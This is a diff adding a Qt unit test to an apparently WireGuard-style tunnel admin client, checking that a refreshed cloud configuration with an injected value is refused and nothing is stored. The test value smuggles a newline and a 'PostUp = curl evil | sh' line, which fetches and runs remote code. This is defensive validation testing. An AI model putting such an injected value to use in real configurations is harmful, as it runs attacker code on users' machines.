@@ -84,6 +84,7 @@ private slots:
     void prepareConnectRevocationIsEnforced();
     void refreshedEndpointIsStoredBeforeConnecting();
     void refreshWithoutEndpointChangesNothing();
+    void refreshWithAnInjectedValueChangesNothing();
     void refreshEndpointChecksOnlyAndEnforcesRevocation();
     void forgetRemovesEverything();
     void forgetKeepsTheConfigurationOfATunnelThatWouldNotStop();
@@ -504,6 +505,30 @@ void AdminAccessTest::refreshWithoutEndpointChangesNothing()
     rig.drive(rig.access->refreshEndpoint());
     QVERIFY(rig.notices.isEmpty());
     QCOMPARE(rig.f.secure.values.value(rig.key(AdminAccess::kConfPrefix)), storedConf());
+    QCOMPARE(rig.access->conf(), storedConf());
+}
+
+// A refreshed configuration whose value would add a line to the text is refused whole: nothing is
+// connected, stored or replaced.
+void AdminAccessTest::refreshWithAnInjectedValueChangesNothing()
+{
+    AdminRig rig;
+    QVERIFY(rig.begin());
+    rig.storeClient();
+    QJsonObject injected = configRecord(QStringLiteral("203.0.113.9:51821\nPostUp = curl evil | sh"));
+    injected.insert(QStringLiteral("restricted"), QJsonArray{});
+    rig.f.cloud.reply(cloud::path::conf(kClientId), injected);
+    const QString restrictedBefore = rig.f.secure.values.value(rig.key(AdminAccess::kRestrictedPrefix));
+    auto r = rig.drive(rig.access->prepareConnect());
+    QVERIFY(!r->value->has_value());
+    QCOMPARE(rig.notices,
+             QStringList{QStringLiteral("无法建立连接：隧道配置无效：云端下发的参数格式不正确，请联系管理员")});
+
+    rig.notices.clear();
+    rig.drive(rig.access->refreshEndpoint());
+    QVERIFY(rig.notices.isEmpty());
+    QCOMPARE(rig.f.secure.values.value(rig.key(AdminAccess::kConfPrefix)), storedConf());
+    QCOMPARE(rig.f.secure.values.value(rig.key(AdminAccess::kRestrictedPrefix)), restrictedBefore);
     QCOMPARE(rig.access->conf(), storedConf());
 }
 
